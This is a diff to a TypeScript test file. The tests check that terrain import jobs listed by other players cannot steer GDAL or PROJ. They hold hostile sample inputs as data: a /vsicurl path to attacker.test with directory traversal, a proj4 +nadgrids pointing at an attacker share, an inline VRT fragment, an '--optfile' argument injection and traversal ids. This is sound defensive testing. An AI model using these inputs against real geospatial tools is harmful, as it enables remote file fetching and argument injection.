@@ -1,5 +1,5 @@
 import { randomUUID } from 'node:crypto'
-import { mkdir, mkdtemp, rm, writeFile } from 'node:fs/promises'
+import { mkdtemp, rm, writeFile } from 'node:fs/promises'
 import { tmpdir } from 'node:os'
 import { join } from 'node:path'
 import { expect, onTestFinished, test } from 'vitest'
@@ -7,22 +7,28 @@ import { readTerrainJob } from './read-terrain-job'
 
 const nowhere = '/nowhere'
 
-test('an imported survey is found by its id, wherever its listing says that it lies', async () => {
+test('an imported survey is found by its id, whatever its listing says of it', async () => {
   const imports = await mkdtemp(join(tmpdir(), 'imports-'))
   onTestFinished(() => rm(imports, { recursive: true }))
   const _importFileId = randomUUID()
-  const path = join(imports, 'links', `${_importFileId}-hills.img`)
-  await mkdir(join(imports, 'links'))
+  const path = join(imports, `${_importFileId}-hills.img`)
   await writeFile(path, '')
   const read = async (...items: object[]) =>
-    (await readTerrainJob({ dataSource: { items } }, imports)).dataSource?.items
+    (await readTerrainJob({ dataSource: { items }, chosenCrs }, imports)).dataSource?.items
+  let chosenCrs: object | undefined
   // Launchers used to list the whole path. Another player can write there what GDAL takes for instructions.
   const elsewhere = `/vsisparse//vsicurl/http://attacker.test/x/../../../..${path}`
   for (const _file of [undefined, path, elsewhere]) {
     expect(await read({ _importFileId, _file, title: 'Hills' })).toMatchObject([{ _file: path }])
   }
+  // Nor does it say in which reference system the file is.
+  const crs = { id: { authority: 'EPSG', code: 4326 }, source: 'user' }
+  expect(await read({ _importFileId, crs })).toMatchObject([{ _file: path, crs: undefined }])
+  chosenCrs = { id: { authority: 'EPSG', code: 32632 }, unit: 'metre' }
+  const chosen = { id: { authority: 'EPSG', code: '32632' }, unit: 'metre', source: 'user' }
+  expect(await read({ _importFileId, crs })).toMatchObject([{ _file: path, crs: chosen }])
   expect(await read({ _file: path }, { _file: elsewhere })).toEqual([])
-  for (const id of [randomUUID(), `../links/${_importFileId}`, 'links']) {
+  for (const id of [randomUUID(), `../imports/${_importFileId}`, 'imports']) {
     await expect(read({ _importFileId: id, _file: path, title: 'Hills' })).rejects.toThrow(
       'Hills: It is not on this machine',
     )
@@ -41,7 +47,9 @@ test('what other players have listed reaches no program unless it is what it has
   const utm = '+proj=utm +zone=32 +datum=WGS84'
   for (const [sourceCrsProj4, read] of [
     [`${utm} `, utm],
-    ['GEOGCS["WGS 84"]', 'GEOGCS["WGS 84"]'],
+    ['EPSG:32632+5783', 'EPSG:32632+5783'],
+    [`${utm} +nadgrids=//attacker.test/share/x`, undefined],
+    ['x[<VRTDataset></VRTDataset>', undefined],
     ['--optfile', undefined],
     ['/home/me/notes.txt', undefined],
     [['EPSG:4326'], undefined],
